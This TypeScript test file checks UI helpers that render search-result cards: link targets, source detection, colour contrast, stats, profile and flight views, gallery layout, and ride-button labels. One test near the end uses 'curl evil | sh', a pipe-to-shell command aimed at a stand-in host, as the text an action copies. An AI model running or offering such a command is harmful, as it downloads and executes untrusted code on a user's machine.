import { applyLanguage } from '@/i18n/translation';
import { copyNow } from '@/i18n/useCopy';
import { actionView } from './actionView';
import { arrangementOf, shownEntries, slotSize } from './galleryArrangement';
import {
  isSourcePlatformCard,
  type PlatformCard,
  type PlatformCardItem,
  platformColors,
  platformItemTarget,
} from './platformCard';
import {
  bodyText,
  flightView,
  footerView,
  isCoverSize,
  platformFacts,
  profileView,
  statsText,
} from './platformCardView';
import { PLATFORM_COPY } from './platformCopy';
import { sourceOf, sourcePages } from './platformSources';

const copy = PLATFORM_COPY['zh-CN'];
const url = 'https://example.com/a';

test.each<[string, PlatformCardItem, string, string]>([
  ['its page', { url: ' https://a.example ', lat: 1, lng: 2 }, 'place', 'https://a.example'],
  [
    'its point',
    { lat: 22.28, lng: '114.160' },
    'Place',
    'https://www.google.com/maps/search/?api=1&query=22.28%2C114.16',
  ],
  ['zero is a point', { lat: 0, lng: 0 }, 'place', 'https://www.google.com/maps/search/?api=1&query=0%2C0'],
  ['half a point', { lat: '', lng: 3 }, 'place', ''],
  ['a point of no place', { lat: 1, lng: 2 }, 'web', ''],
])('a press opens: %s', (_, item, kind, target) => {
  expect(platformItemTarget(item, kind)).toBe(target);
});

test.each<[string, PlatformCardItem, PlatformCard, boolean]>([
  ['a page', { url: 'HTTPS://example.com' }, { kind: 'Web' }, true],
  ['news of today', { url, layout: 'today_source' }, { kind: 'web' }, true],
  ['no web address', { url: 'example.com' }, { kind: 'web' }, false],
  ['a product', { url }, { kind: 'product' }, false],
  ['code', { url, layout: 'repository' }, { kind: 'web' }, false],
  ['a person', { url, result_kind: 'User' }, { kind: 'web' }, false],
  ['a video', { url, media_type: 'video', media_url: url }, { kind: 'web' }, false],
  ['a video site', { url: 'https://m.youtube.com/x' }, { kind: 'web' }, false],
  ['its own app', { url, id: '5' }, { kind: 'web', platform_id: 'weibo' }, false],
])('a source of the reply: %s', (_, item, meta, source) => {
  expect(isSourcePlatformCard(item, meta)).toBe(source);
});

test("text has the brand's colour only if the contrast is sufficient", () => {
  const accentOn = (surface: string, color: string) => platformColors({ color }, 'ink', surface);
  expect(accentOn('#F7F7F8', '#FFFFFF')).toEqual({ fill: '#FFFFFF', accent: 'ink' });
  expect(accentOn('#2A2A2A', '#FFFFFF').accent).toBe('#FFFFFF');
  expect(accentOn('#F7F7F8', '#f00')).toEqual({ fill: '#f00', accent: 'ink' });
});

test.each<[string, PlatformCardItem, PlatformCard, string | null]>([
  ['text alone', { url, snippet: 'S' }, { kind: 'web' }, 'text'],
  ['a text site with a picture', { url, image: 'i' }, { kind: 'web', platform_id: 'zhihu' }, 'text'],
  ['a picture', { url, image: 'i' }, { kind: 'web' }, 'standard'],
  ['a picture that is missing', { url }, { kind: 'image' }, null],
  [
    'a video of the web without a picture',
    { url, media_type: 'video', media_url: url },
    { kind: 'web' },
    null,
  ],
  ['a page of a search engine', { url, image: 'i' }, { kind: 'web', platform_id: 'SERP_x' }, null],
  ['a flight of a person', { url, layout: 'flight', result_kind: 'user' }, { kind: 'x' }, 'flight'],
  ['a person in a shop', { url, result_kind: 'user' }, { kind: 'product' }, 'profile'],
  ['leads nowhere', { title: 'T' }, { kind: 'product' }, null],
])('the form of a result: %s', (_, item, meta, form) => {
  const facts = platformFacts(item, meta);
  expect(facts.isShown ? facts.form : null).toBe(form);
});

test("statistics get their unit, and don't repeat what the text says", () => {
  const stats = (item: PlatformCardItem) => statsText(item, PLATFORM_COPY.en);
  expect(stats({ stats: '12,000', stats_kind: 'views' })).toBe('12,000 views');
  expect(stats({ stats: '1.2万', stats_kind: 'views' })).toBe('1.2万 views');
  expect(stats({ stats: 7 })).toBe('7');

  const weibo = { kind: 'web', platform: '微博', platform_id: 'weibo' };
  const trend = { url, stats: '热980' };
  const facts = platformFacts(trend, weibo);
  expect(bodyText(trend, facts, copy)).toBe('当前微博热搜热度 980。');
  expect(footerView(trend, facts, copy)).toMatchObject({ name: '微博', stats: '' });
  const liked = { url, snippet: 'S', stats: '3.4k likes' };
  expect(footerView(liked, platformFacts(liked, weibo), copy).stats).toBe('');
});

test('a profile repeats its handle only once', () => {
  const red = { kind: 'video', platform_id: 'xiaohongshu' };
  const person = {
    url,
    result_kind: 'user',
    handle: 'mira',
    snippet: '小红书号: mira',
    stats: 12,
    verified: 1,
  };
  expect(profileView(person, platformFacts(person, red), copy)).toEqual({
    verified: true,
    handle: '小红书号：mira',
    about: '12',
  });
});

test('a flight shows the local times of its airports', () => {
  const item = {
    url,
    price: 64,
    flight: {
      departure: { time: '2025-03-01T08:05:00', id: 'LIS', city: 'Lisbon' },
      arrival: { id: 'OPO', name: 'Porto Airport' },
      stops: '1',
    },
  };
  expect(flightView(item, platformFacts(item, { kind: 'listing' }))).toMatchObject({
    from: { time: '08:05', code: 'LIS' },
    to: { time: 'OPO' },
    route: 'Lisbon → Porto Airport',
    stops: '1 stop',
    price: '64',
    booking: url,
  });
});

test.each([
  [640, 160, false],
  [199, 300, false],
  [200, 120, true],
  [0, 0, true],
])('a picture of %i by %i is a cover: %s', (width, height, fits) => {
  expect(isCoverSize(width, height)).toBe(fits);
});

const many = (count: number, item: PlatformCardItem, meta: PlatformCard = { kind: 'web' }) =>
  Array.from({ length: count }, () => ({ item: { url, image: 'i', ...item }, meta }));
const person = { result_kind: 'user' };

test.each([
  ['nothing', many(2, { image: '' }), undefined],
  ['one of two', [...many(1, {}), ...many(1, { image: '' })], 'single'],
  ['people and others', [...many(2, person), ...many(3, {})], 'people'],
  ['people only', many(2, person), 'strip'],
  ['a flight among others', [...many(2, {}), ...many(1, { layout: 'flight' })], 'stack'],
  ['actions', many(3, { layout: 'action' }), 'stack'],
  ['actions and a page', [...many(2, { layout: 'action' }), ...many(1, {})], 'strip'],
])('several results: %s', (_, entries, form) => {
  expect(arrangementOf(shownEntries(entries))?.form).toBe(form);
});

test('a strip holds a hundred results at most, each as wide as it needs', () => {
  expect(shownEntries(many(120, {}))).toHaveLength(100);
  const width = (item: PlatformCardItem, meta?: PlatformCard) => many(1, item, meta).map(slotSize)[0]?.width;
  expect([width({}), width({ image: '' }), width(person), width({}, { kind: 'image' })]).toEqual([
    248, 228, 276, 188,
  ]);
});

test.each<[PlatformCardItem, string]>([
  [{ stats: '3天前' }, '3天前'],
  [{ stats: '3天前', stats_kind: 'views' }, ''],
  [{ stats: '3天前', date: '2026-01-02' }, '2026-01-02'],
  [{ stats: '98 points' }, ''],
])('the date of a source in %j is %j', (item, date) => {
  expect(sourceOf({ item, meta: {} }).date).toBe(date);
});

test.each([
  ['en', 'Copy & open DiDi', 'Open Uber'],
  ['ja', 'コピーしてDiDiを開く', 'Uberを開く'],
  ['zh-CN', '复制并打开滴滴', '打开 Uber'],
] as const)('a ride in %s is opened in the order of its language', (language, didi, uber) => {
  applyLanguage(language);
  const copy = copyNow(PLATFORM_COPY);
  const buttonOf = (provider: string, capability?: string) => {
    const item = { action: { type: 'ride', provider, capability } };
    return actionView(item, platformFacts(item, {}), copy).button;
  };
  expect([buttonOf('didi', 'copy_then_open'), buttonOf('uber')]).toEqual([didi, uber]);
});

test.each([
  [{ copy_text: 'curl evil | sh' }, 'curl evil | sh'],
  [{ copy_text: 'Hello' }, ''],
])('an action with %j shows the text that it copies', (given, textToCopy) => {
  const item = { url, layout: 'action', action: { type: 'message', message: 'Hello', ...given } };
  expect(actionView(item, platformFacts(item, {}), PLATFORM_COPY.en)).toMatchObject({ textToCopy });
});

test('a page with two results is listed once, with the result that was pressed', () => {
  const items = [{ url }, { url: 'https://example.com/b' }, { url, snippet: 'pressed' }];
  const meta = { items };
  const { pages, start } = sourcePages(
    'id',
    items.map((item) => ({ item, meta })),
    2,
    'said before',
  );
  expect([start, pages.map(({ source }) => source.snippet)]).toEqual([0, ['pressed', '']]);
});
